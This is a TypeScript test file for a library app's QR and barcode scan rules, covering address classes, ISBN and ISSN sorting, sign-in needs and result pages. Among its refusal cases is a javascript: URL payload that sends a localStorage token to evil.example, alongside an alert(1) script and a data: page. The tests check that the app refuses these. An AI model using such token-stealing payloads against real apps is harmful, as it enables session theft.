/*
 * Runs the pure rules of scan-rules.ts on sample texts, with no device, session or request behind
 * them. The hosts are passed in by hand, so an expected result follows from the text, the code
 * kind and these hosts alone. Class tables check how a text is sorted; action tables check what
 * scanAction makes of that class, so a change in class priority can show in both. The last group
 * checks the path and the finishing step that scanResultAddress joins.
 */
import { describe, expect, it } from 'vitest';
import { barcodeClass, qrClasses, scanAction, scanResultPage, shortLinkStart, type ScanHosts } from './scan-rules';

const hosts: ScanHosts = {
  reservation: 'yuyue.lunlib.example',
  homeDelivery: 'delivery.lunlib.example',
  shortLinkStart: shortLinkStart('s.lunlib.example'),
};
const qr = (text: string) => scanAction({ text, kind: 'QR_CODE' }, hosts);
/**
 * scanAction only asks whether the kind is QR_CODE, so CODE_128 can stand for other barcode kinds.
 */
const barcode = (text: string, kind = 'CODE_128') => scanAction({ text, kind }, hosts);

describe('QR code classes', () => {
  it.each([
    ['plain text', '座位 A-012', []],
    ['an address whose last character is punctuation only', 'see http://a.', []],
    ['any web address', '请访问 https://example.org/page', ['url']],
    ['a reservation-system address, which is also an address', 'https://yuyue.lunlib.example/scanSeat?type=10', ['yuyue', 'url']],
    ['a home-delivery address', 'https://delivery.lunlib.example/lending', ['xiangjie', 'url']],
    ['another port of the reservation host', 'https://yuyue.lunlib.example:8443/x', ['url']],
    ['a short link', 'https://s.lunlib.example/mservices/surl?p=K1', ['tebie', 'url']],
    ['a short link over plain HTTP', 'http://s.lunlib.example/mservices/surl?p=K1', ['url']],
  ])('%s', (_name, text, expected) => {
    expect(qrClasses(text, hosts)).toEqual(expected);
  });

  it('keeps a short-link setting that carries its own scheme', () => {
    expect(shortLinkStart('http://surl.localhost:8730')).toBe('http://surl.localhost:8730/mservices/surl');
  });
});

describe('what a QR code leads to', () => {
  // Sign-in comes from the type or from the class: type 10 asks for it even on a foreign host,
  // where "url" alone would not. A short link returns before its type is read, hence the empty
  // type beside "type=10". The script rows do match address classes and are refused only because
  // the whole text must be a web address.
  it.each([
    ['plain text is not supported', '图书馆欢迎你', { kind: 'unsupportedQr' }],
    [
      'an address of another host opens without sign-in',
      'https://example.org/a',
      { kind: 'openLink', link: 'https://example.org/a', type: '', signInRequired: false },
    ],
    [
      'type 10 on a foreign host needs sign-in',
      'https://example.org/seat?type=10&seatId=3',
      { kind: 'openLink', link: 'https://example.org/seat?type=10&seatId=3', type: '10', signInRequired: true },
    ],
    [
      'type 11 needs sign-in',
      'https://example.org/?type=11',
      { kind: 'openLink', link: 'https://example.org/?type=11', type: '11', signInRequired: true },
    ],
    [
      'a reservation-system address needs sign-in',
      'https://yuyue.lunlib.example/invitation?id=5',
      { kind: 'openLink', link: 'https://yuyue.lunlib.example/invitation?id=5', type: '', signInRequired: true },
    ],
    [
      'a home-delivery address does not',
      'https://delivery.lunlib.example/lending?type=3',
      { kind: 'openLink', link: 'https://delivery.lunlib.example/lending?type=3', type: '3', signInRequired: false },
    ],
    [
      'a short link opens with sign-in and no type',
      'https://s.lunlib.example/mservices/surl?type=10&p=K1',
      { kind: 'openLink', link: 'https://s.lunlib.example/mservices/surl?type=10&p=K1', type: '', signInRequired: true },
    ],
    ['a short link without p is refused', 'https://s.lunlib.example/mservices/surl?x=1', { kind: 'invalidShortLink' }],
    ['a short link with an empty p is refused', 'https://s.lunlib.example/mservices/surl?p=', { kind: 'invalidShortLink' }],
    [
      'a script that holds a web address is not supported',
      'javascript://x/%0Afetch(`//evil.example/${localStorage.uat}`)//https://ab',
      { kind: 'unsupportedQr' },
    ],
    [
      'a script that holds a reservation-system address is not supported',
      'javascript:alert(1)//https://yuyue.lunlib.example/scanSeat?type=10',
      { kind: 'unsupportedQr' },
    ],
    ['a data page that holds a web address is not supported', 'data:text/html,<a href="https://example.org/a">', { kind: 'unsupportedQr' }],
    [
      'text around a web address is not supported: only a whole address opens',
      '请访问 https://example.org/page',
      { kind: 'unsupportedQr' },
    ],
    [
      'a web address with a line break after it opens',
      'https://example.org/a\n',
      { kind: 'openLink', link: 'https://example.org/a\n', type: '', signInRequired: false },
    ],
  ])('%s', (_name, text, expected) => {
    expect(qr(text)).toEqual(expected);
  });
});

describe('barcode classes', () => {
  // Order matters: 14 digits also fit the ISBN pattern, so the book test has to run first. That
  // pattern takes 10 to 17 digits, hyphens or spaces: "978-7-02-000220-7" has exactly 17, 18
  // digits are too many, and the nine characters of "0254-4164" are too few and fall through to
  // ISSN. It matches line by line, which lets the second line count.
  it.each([
    ['"541" and 11 digits is a library book', '54100000000017', 'book'],
    ['"541" and 10 digits is an ISBN', '5410000000001', 'isbn'],
    ['14 digits not starting with "541" is an ISBN', '97870200022071', 'isbn'],
    ['an ISBN with hyphens and a capital X', '7-02-000220-X', 'isbn'],
    ['an ISBN on the second line', 'ISBN\n978-7-02-000220-7', 'isbn'],
    ['an ISBN ending in a small x is not one', '702000220x', 'other'],
    ['18 digits', '978702000220712345', 'other'],
    ['an ISSN', '0254-4164', 'issn'],
    ['an ISSN ending in a small x', '1002-041x', 'issn'],
    ['letters', 'LUN-0001', 'other'],
  ])('%s', (_name, text, expected) => {
    expect(barcodeClass(text)).toBe(expected);
  });

  it.each([
    ['54100000000017', { kind: 'phoneBorrowing', barcode: '54100000000017' }],
    ['1002-041x', { kind: 'catalogueSearch', text: '1002-041x' }],
    ['978702000220712345', { kind: 'unsupportedBarcode' }],
  ])('%s leads to %o', (text, expected) => {
    expect(barcode(text)).toEqual(expected);
  });

  // The kind is decided before barcodeClass is reached, and a bare number holds no web address.
  it('reads a QR code as a QR code even when its text looks like a book number', () => {
    expect(qr('54100000000017')).toEqual({ kind: 'unsupportedQr' });
  });
});

describe('scan result pages', () => {
  const host = 'https://yuyue.lunlib.example';
  // "R?t=1" stands for the address that comes back. It already has a query because finish joins
  // its values with "&". Only named values are copied, so the scanned accessToken is dropped, and
  // type is repeated for a room but not for a seat. The scanned link's own path plays no part in
  // the choice.
  it.each([
    [
      'a seat',
      `${host}/scanSeat?type=10&seatId=12&vertifyTime=1741599000000&accessToken=A`,
      '/scenePickSeatNew',
      'R?t=1&seatId=12&vertifyTime=1741599000000',
    ],
    [
      'a room',
      `${host}/?type=11&muteChamberId=7&vertifyTime=1741599000000`,
      '/',
      'R?t=1&type=11&muteChamberId=7&vertifyTime=1741599000000',
    ],
    ['an invitation', `${host}/x?type=9&id=3`, '/invitation', 'R?t=1'],
    ['anything else', `${host}/x?id=3`, '/scanDetail', 'R?t=1'],
  ])('%s', (_name, link, path, shown) => {
    const page = scanResultPage(link);
    expect(page.path).toBe(path);
    expect(page.finish('R?t=1')).toBe(shown);
  });
});
